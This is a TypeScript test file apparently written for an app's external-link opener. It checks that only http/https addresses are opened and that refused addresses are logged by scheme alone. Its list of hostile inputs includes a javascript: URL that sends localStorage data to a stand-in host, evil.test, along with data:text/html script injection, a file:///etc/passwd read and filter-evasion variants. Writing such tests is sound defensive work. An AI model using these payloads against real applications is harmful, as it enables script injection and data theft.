import { afterEach, describe, expect, it, vi } from 'vitest';
import { LogManager, outsideAddressOf } from '../../lib';
import { installPlatform, memoryPlatform } from '../services';
import { openOutsideAddress } from './open-outside';
import { MemoryUrlLauncher } from './url-launcher';

afterEach(() => vi.restoreAllMocks());

const HOSTILE = [
  'javascript:fetch("https://evil.test/?k="+localStorage.key(0))',
  '  javascript:alert(1)',
  'java\tscript:alert(1)',
  'JAVASCRIPT:alert(1)',
  'data:text/html,<script>alert(1)</script>',
  'file:///etc/passwd',
  'intent://scan#Intent;scheme=zxing;end',
  'blob:https://app.test/1',
  'vbscript:msgbox(1)',
  'mailto:a@b.c',
  '/relative/path',
  '//evil.test/x',
  'not a url',
  '',
];

describe('the outside-address rule', () => {
  it.each([
    ['https://example.com/a?b=1', 'https://example.com/a?b=1'],
    ['http://example.com', 'http://example.com/'],
    ['  HTTPS://EXAMPLE.COM  ', 'https://example.com/'],
  ])('lets %j out as %j', (text, href) => {
    expect(outsideAddressOf(text)?.href).toBe(href);
  });

  it.each(HOSTILE)('refuses %j', (text) => {
    expect(outsideAddressOf(text)).toBeUndefined();
  });
});

describe('opening outside', () => {
  it('refuses every other scheme in the launcher itself and logs only its scheme', async () => {
    const warn = vi.spyOn(console, 'warn').mockImplementation(() => undefined);
    LogManager.configure({});
    const launcher = new MemoryUrlLauncher();
    for (const text of HOSTILE) expect(await launcher.openExternal(text)).toBe(false);
    expect(launcher.opened).toEqual([]);
    expect(launcher.refused).toEqual(HOSTILE);
    expect(await launcher.openExternal('https://example.com/')).toBe(true);
    expect(launcher.opened).toEqual(['https://example.com/']);

    const lines = LogManager.instance.logs.map((e) => e.message);
    expect(lines[0]).toBe('refused outside address (launcher): scheme=javascript');
    expect(lines.join('\n')).not.toContain('localStorage');
    expect(warn.mock.calls[0]![0]).toBe('[Security] refused outside address (launcher): scheme=javascript');
  });

  it('tells a refused address from one the system could not open', async () => {
    vi.spyOn(console, 'warn').mockImplementation(() => undefined);
    const services = memoryPlatform();
    installPlatform(services);
    expect(await openOutsideAddress('javascript:alert(1)', { where: 'test' })).toBe('refused');
    expect(await openOutsideAddress(' https://example.com/x ', { where: 'test' })).toBe('opened');
    services.urlLauncher.answer = false;
    expect(await openOutsideAddress('https://example.com/y', { where: 'test' })).toBe('failed');
    expect(services.urlLauncher.opened).toEqual(['https://example.com/x', 'https://example.com/y']);
    expect(services.urlLauncher.refused).toEqual([]);
  });
});
